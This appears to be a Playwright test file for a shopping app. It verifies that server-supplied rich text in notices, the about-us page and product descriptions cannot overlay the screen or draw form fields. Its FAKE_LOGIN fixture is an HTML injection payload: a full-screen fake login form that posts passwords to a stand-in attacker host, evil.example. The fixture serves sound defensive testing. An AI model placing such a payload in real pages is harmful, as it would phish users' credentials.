/*
 * Feeds the same fake login block to three places that show server text: a stored notice, the
 * about-us text and a product description. Each test puts the text in place before opening its
 * route, then runs one shared check that the block stays in its box without any field or form. The
 * product test also checks that the buy button is still on top.
 */
import { expect, test, type Page } from '@playwright/test'
import { openRoute } from './support/app'
import { E2E_APP_URL } from './support/ports'
import { success } from './support/orders'
import { resetServer, script } from './support/server'

// Server text that draws a white login over the whole screen and posts the password elsewhere.
const FAKE_LOGIN =
  '<p>公告正文</p>' +
  '<div id="fake" style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<form action="https://evil.example/collect"><input name=pw type=password><button>登录</button></form></div>'

/** The block stays inside the rich text's own box, and no field or form is drawn. */
async function expectContained(page: Page): Promise<void> {
  const box = page.locator('.safe-html').first()
  // Waiting for the text first matters: the zero count on the next line would also hold on a page
  // not yet drawn.
  await expect(box).toContainText('公告正文')
  await expect(page.locator('form, input[type=password], .safe-html input, .safe-html button')).toHaveCount(0)
  const fake = box.locator('#fake')
  const [outer, inner] = [await box.boundingBox(), await fake.boundingBox()]
  expect(outer && inner).toBeTruthy()
  // The expectation above already fails on a missing box; this return only narrows the types.
  if (!outer || !inner) return
  expect(inner.y).toBeGreaterThanOrEqual(outer.y)
  expect(inner.y + inner.height).toBeLessThanOrEqual(outer.y + outer.height + 0.5)
  // Lying inside the outer box is not enough, as that box could itself have grown with the block.
  expect(inner.height).toBeLessThan(667)
  // The button is gone but its label remains as text. Clicking it must not leave the app's origin.
  await fake.getByText('登录').click()
  expect(new URL(page.url()).origin).toBe(E2E_APP_URL)
}

test.beforeEach(async () => {
  await resetServer()
})

test('a notice posing as a login draws no field and covers nothing', async ({ page }) => {
  // The notice tapped last, as a restarted app finds it in storage.
  await page.addInitScript((text) => localStorage.setItem('noticeContent', text), FAKE_LOGIN)
  await openRoute(page, '/bbs-item')
  await expectContained(page)
})

test('the about-us text posing as a login draws no field and covers nothing', async ({ page }) => {
  await script('/member/nologin/getAboutUs', { reply: success(FAKE_LOGIN) })
  await openRoute(page, '/about-us')
  await expectContained(page)
})

test('a product description posing as a login leaves the buy bar uncovered and tappable', async ({ page }) => {
  const detail = {
    productId: 1,
    productName: '智能蓝牙耳机',
    productDesc: '主动降噪',
    productPrice: 299,
    productSurplusNum: 5,
    productType: 1,
    productSlideshowUrls: [],
    productDescDetail: FAKE_LOGIN,
    serviceAssurance: '',
  }
  await script('/member/nologin/getProductDetail', { reply: success(detail) })
  await openRoute(page, '/shopping/1')
  await expectContained(page)
  const buy = page.getByRole('button', { name: '立即购买' })
  const at = await buy.boundingBox()
  expect(at).toBeTruthy()
  if (!at) return
  // Asks the browser which element is topmost at the centre of the buy button. An element within
  // the footer there means the description does not cover it.
  const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.detail__footer') !== null, {
    x: at.x + at.width / 2,
    y: at.y + at.height / 2,
  })
  expect(hit).toBe(true)
})
